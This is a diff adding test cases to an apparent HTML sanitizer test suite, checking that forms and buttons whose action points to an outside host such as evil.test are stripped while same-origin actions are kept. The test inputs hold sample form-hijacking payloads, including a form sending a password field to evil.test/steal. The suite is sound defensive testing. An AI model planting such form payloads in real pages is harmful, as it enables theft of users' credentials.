@@ -194,6 +194,34 @@ describe('sanitizeHtml against attack payloads', () => {
   });
 
   it.each([
+    [
+      'a form to another site',
+      '<form action="https://evil.test/steal"><input name="pw"></form>',
+      '<form><input name="pw"></form>',
+    ],
+    ['a form to another site without a scheme', '<form action="//evil.test/x"></form>', '<form></form>'],
+    [
+      'a form to another site behind spaces',
+      '<form action=" \thttps://evil.test/x"></form>',
+      '<form></form>',
+    ],
+    [
+      'a button sending elsewhere',
+      '<button formaction="https://evil.test/x">Go</button>',
+      '<button>Go</button>',
+    ],
+    ['a form to the app itself', '<form action="/save"></form>', '<form action="/save"></form>'],
+    [
+      'a form to the app by its full address',
+      `<form action="${location.origin}/save"></form>`,
+      `<form action="${location.origin}/save"></form>`,
+    ],
+  ])('sends no form of %s elsewhere, in every profile that keeps forms', (_name, html, clean) => {
+    expect(sanitizeHtml(html)).toBe(clean);
+    expect(sanitizeHtml(html, { authored: true })).toBe(clean);
+  });
+
+  it.each([
     ['_blank', '<a href="https://x.test/" target="_blank">x</a>', 'noopener noreferrer'],
     [
       'a named window',
